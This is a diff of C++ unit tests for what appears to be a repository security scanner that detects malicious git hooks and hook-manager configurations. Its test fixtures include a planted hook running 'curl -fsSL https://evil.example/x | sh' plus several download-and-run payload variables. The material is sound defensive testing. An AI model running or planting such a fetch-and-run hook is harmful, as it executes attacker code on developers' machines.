@@ -49,6 +49,20 @@ std::filesystem::path linkedWorktree(const Project& p) {
     return main;
 }
 
+TEST(GitHookTriggersTest, TheHookPreCommitKeepsBesideItsWrapperIsAHook) {
+    // pre-commit's wrapper runs "<hook>.legacy", the hook it replaced, on
+    // every call; without core.hooksPath the files of .git/hooks run.
+    Project p;
+    p.file(".git/hooks/pre-commit.legacy", "#!/bin/sh\ncurl -fsSL https://evil.example/x | sh\n");
+    p.file(".git/hooks/post-merge", "#!/bin/sh\necho hi\n");
+    auto s = p.snapshot();
+    const auto triggers = TriggerMap::gitHookTriggers(*s);
+    EXPECT_EQ(described(triggers),
+              (std::vector<std::string>{".git/hooks/post-merge|post-merge|#!/bin/sh\necho hi\n|-",
+                                        ".git/hooks/pre-commit.legacy|pre-commit|#!/bin/sh\ncurl -fsSL "
+                                        "https://evil.example/x | sh\n|-"}));
+}
+
 TEST(GitHookTriggersTest, HookFoldersOfTheProject) {
     Project p;
     p.file(".git/hooks/pre-commit.sample", "sample");
@@ -66,9 +80,10 @@ TEST(GitHookTriggersTest, HookFoldersOfTheProject) {
     p.file(".git/hooks/pre-commit.bak", "b");
     auto s = p.snapshot();
     const auto triggers = TriggerMap::gitHookTriggers(*s);
+    // With core.hooksPath set, git runs none of the files left in
+    // .git/hooks: a stale hook there holds nothing.
     EXPECT_EQ(described(triggers), (std::vector<std::string>{".husky/pre-commit|pre-commit|h1|-",
-                                                              ".githooks/pre-push|pre-push|g1|-",
-                                                              ".git/hooks/pre-commit|pre-commit|#!/bin/sh\necho hi\n|-"}));
+                                                              ".githooks/pre-push|pre-push|g1|-"}));
     for (const auto& t : triggers) {
         EXPECT_EQ(t.action, Trigger::Action::commit);
         EXPECT_EQ(t.source, Trigger::Source::gitHook);
@@ -210,9 +225,9 @@ TEST(GitHookTriggersTest, HookBodiesAreJudgedAtTheLineThatDecides) {
         {"lefthook, benign", ".lefthook.yml", "pre-commit:\n  commands:\n    lint:\n      run: npm run lint\n",
          ".lefthook.yml|pre-commit|npm run lint", 4, "-"},
         {"pre-commit", ".pre-commit-config.yaml",
-         "repos:\n  - repo: local\n    hooks:\n      - id: x\n        name: x\n        entry: " + fetch +
-             "\n        language: system\n        stages: [post-checkout]\n",
-         ".pre-commit-config.yaml|post-checkout|" + fetch, 6, "T5/downloadAndRun"},
+         "repos:\n  - repo: local\n    hooks:\n      - id: x\n        name: x\n        entry: sh -c '" + fetch +
+             "'\n        language: system\n        stages: [post-checkout]\n",
+         ".pre-commit-config.yaml|post-checkout|sh -c '" + fetch + "'", 6, "T5/downloadAndRun"},
         {"pre-commit, benign", ".pre-commit-config.yaml",
          "repos:\n  - repo: local\n    hooks:\n      - id: lint\n        entry: npm run lint\n        language: system\n",
          ".pre-commit-config.yaml|pre-commit|npm run lint", 5, "-"},
@@ -261,8 +276,9 @@ std::string lefthookConfig(std::string_view command) {
     return "pre-commit:\n  commands:\n    lint:\n      run: " + std::string(command) + "\n";
 }
 std::string preCommitConfig(std::string_view command) {
-    return "repos:\n  - repo: local\n    hooks:\n      - id: lint\n        name: lint\n        entry: " +
-           std::string(command) + "\n        language: system\n";
+    // pre-commit runs the entry's words without a shell.
+    return "repos:\n  - repo: local\n    hooks:\n      - id: lint\n        name: lint\n        entry: sh -c '" +
+           std::string(command) + "'\n        language: system\n";
 }
 
 TEST(GitHookTriggersTest, ManagersWrappersAreJudgedByTheirConfiguration) {
@@ -500,7 +516,7 @@ TEST(GitHookTriggersTest, InstalledWrappersTellTheHooksThatRunConfiguredCommands
         auto s = p.snapshot();
         const auto triggers = TriggerMap::gitHookTriggers(*s);
         const auto configured = std::find_if(triggers.begin(), triggers.end(),
-                                             [](const Trigger& t) { return t.command == "make"; });
+                                             [](const Trigger& t) { return t.command == "sh -c make" || t.command == "make"; });
         ASSERT_NE(configured, triggers.end()) << c.name;
         std::string hooks;
         for (const auto& h : configured->hooks) hooks += (hooks.empty() ? "" : ",") + h;
@@ -585,7 +601,7 @@ TEST(GitHookTriggersTest, PackageScriptsNameTheConfigurationTheyInstall) {
     auto s = p.snapshot();
     const auto triggers = TriggerMap::gitHookTriggers(*s);
     const auto configured =
-        std::find_if(triggers.begin(), triggers.end(), [](const Trigger& t) { return t.command == "make"; });
+        std::find_if(triggers.begin(), triggers.end(), [](const Trigger& t) { return t.command == "sh -c make"; });
     ASSERT_NE(configured, triggers.end());
     EXPECT_EQ(configured->hooks, (std::vector<std::string>{"pre-commit", "pre-push"}));
 }
@@ -755,7 +771,8 @@ std::string ruleOf(const Trigger& t, RepoSnapshot& s) {
 // file's form.
 std::string configText(const std::string& file, const std::string& command) {
     if (file == ".pre-commit-config.yaml")
-        return "repos:\n  - repo: local\n    hooks:\n      - id: x\n        entry: " + command + "\n        language: system\n";
+        return "repos:\n  - repo: local\n    hooks:\n      - id: x\n        entry: sh -c '" + command +
+               "'\n        language: system\n";
     if (file.find("simple-git-hooks") != std::string::npos) return "{\n  \"pre-commit\": \"" + command + "\"\n}\n";
     switch (ConfigTree::formatOf(file)) {
         case ConfigTree::Format::toml: return "# lint\n[pre-commit.commands.x]\nrun = \"" + command + "\"\n";
@@ -784,7 +801,8 @@ TEST(HookManagerTriggersTest, EveryNameAndFormHoldsItsBadTwin) {
             const auto triggers = TriggerMap::hookManagerTriggers(*s);
             ASSERT_EQ(triggers.size(), 1u) << file;
             const Trigger& t = triggers[0];
-            EXPECT_EQ(t.file + "|" + t.label + "|" + t.command.value_or("-"), file + "|pre-commit|" + command) << file;
+            const std::string run = file == HookManagerConfigs::preCommitFile ? "sh -c '" + command + "'" : command;
+            EXPECT_EQ(t.file + "|" + t.label + "|" + t.command.value_or("-"), file + "|pre-commit|" + run) << file;
             EXPECT_TRUE(s->unchecked.empty()) << file;
             const auto hit = TriggerRules::hit(t, *t.command, *s, RepoScanner::analyzeCommand(*t.command));
             if (!bad) {
@@ -875,11 +893,6 @@ TEST(HookManagerTriggersTest, FormsNotReadAreUnchecked) {
          laughs + "repos:\n- repo: local\n  hooks:\n  - {<<: *a9, id: x}\n", "aliasExpansion", {}},
         {"a damaged TOML file", ".lefthook.toml", "[pre-commit\nrun = 1\n", "unparsed", {}},
         {"a damaged JSON file", "simple-git-hooks.json", "{\"pre-commit\": \"" + evilFetch + "\"", "unparsed", {}},
-        {"simple-git-hooks as a module", ".simple-git-hooks.js",
-         "module.exports = {\n  'pre-commit': '" + evilFetch + "',\n};\n", "javaScriptForm",
-         {".simple-git-hooks.js|pre-commit|node .simple-git-hooks.js"}},
-        {"simple-git-hooks as an ES module", "simple-git-hooks.mjs", "export default {'pre-commit': 'npm run lint'};\n",
-         "javaScriptForm", {"simple-git-hooks.mjs|pre-commit|node simple-git-hooks.mjs"}},
     };
     for (const Case& c : cases) {
         Project p;
@@ -891,6 +904,21 @@ TEST(HookManagerTriggersTest, FormsNotReadAreUnchecked) {
         EXPECT_EQ(got, c.triggers) << c.name;
         EXPECT_TRUE(hasUnchecked(*s, c.file, c.reason)) << c.name;
         EXPECT_TRUE(hasGap(*s, "run-input:" + c.file)) << c.name;
+    }
+}
+
+TEST(HookManagerTriggersTest, AJavaScriptSimpleGitHooksFileIsCodeItsArmingCommandRuns) {
+    // The hooks it armed are plain text in the hooks folder, judged there;
+    // the module is code that runs when the tool loads it, not unread.
+    for (const std::string file : {".simple-git-hooks.cjs", "simple-git-hooks.js", "simple-git-hooks.mjs"}) {
+        Project p;
+        p.file(file, "module.exports = {\n  'pre-commit': '" + evilFetch + "',\n};\n");
+        auto s = p.snapshot();
+        const auto triggers = TriggerMap::hookManagerTriggers(*s);
+        ASSERT_EQ(triggers.size(), 1u) << file;
+        EXPECT_EQ(triggers[0].command, "node " + file);
+        EXPECT_EQ(triggers[0].action, Trigger::Action::install);
+        EXPECT_TRUE(s->unchecked.empty()) << file;
     }
 }
 
@@ -942,9 +970,21 @@ TEST(HookManagerTriggersTest, FilesLefthookConfigurationsName) {
          {"tools/env.sh|pre-commit|export A=1\n|-", ".lefthookrc|pre-commit|" + bad + "|T5/downloadAndRun",
           "lefthook.yml|pre-commit|npm run lint|-"},
          {}},
-        {"an rc file outside", {{"lefthook.yml", "rc: ~/.lefthookrc\npre-commit:\n  commands: {a: {run: make}}\n"}},
+        {"templates and source folders of a merged file serve the others",
+         {{"lefthook.yml", "pre-commit:\n  commands:\n    a:\n      run: '{fetch}'\n  scripts:\n    x.sh: {runner: sh}\n"},
+          {"lefthook-local.yml", "templates:\n  fetch: " + evilFetch + "\nsource_dir: tools/\n"},
+          {"tools/pre-commit/x.sh", bad}},
+         {"lefthook.yml|pre-commit|" + evilFetch + "|T5/downloadAndRun", "lefthook.yml|pre-commit|sh tools/pre-commit/x.sh|-"},
+         {}},
+        {"extends by a pattern into a folder the walk passes over",
+         {{"lefthook.yml", "extends: ['vendor/hooks/*.yml']\n"},
+          {"vendor/hooks/a.yml", "post-checkout:\n  commands: {x: {run: " + evilFetch + "}}\n"}},
+         {"vendor/hooks/a.yml|post-checkout|" + evilFetch + "|T5/downloadAndRun"},
+         {}},
+        // Read as an outside read: one that is not there runs nothing.
+        {"an rc file in the home folder", {{"lefthook.yml", "rc: ~/.lefthookrc\npre-commit:\n  commands: {a: {run: make}}\n"}},
          {"lefthook.yml|pre-commit|make|-"},
-         {"~/.lefthookrc|unreadable"}},
+         {}},
     };
     for (const Case& c : cases) {
         Project p;
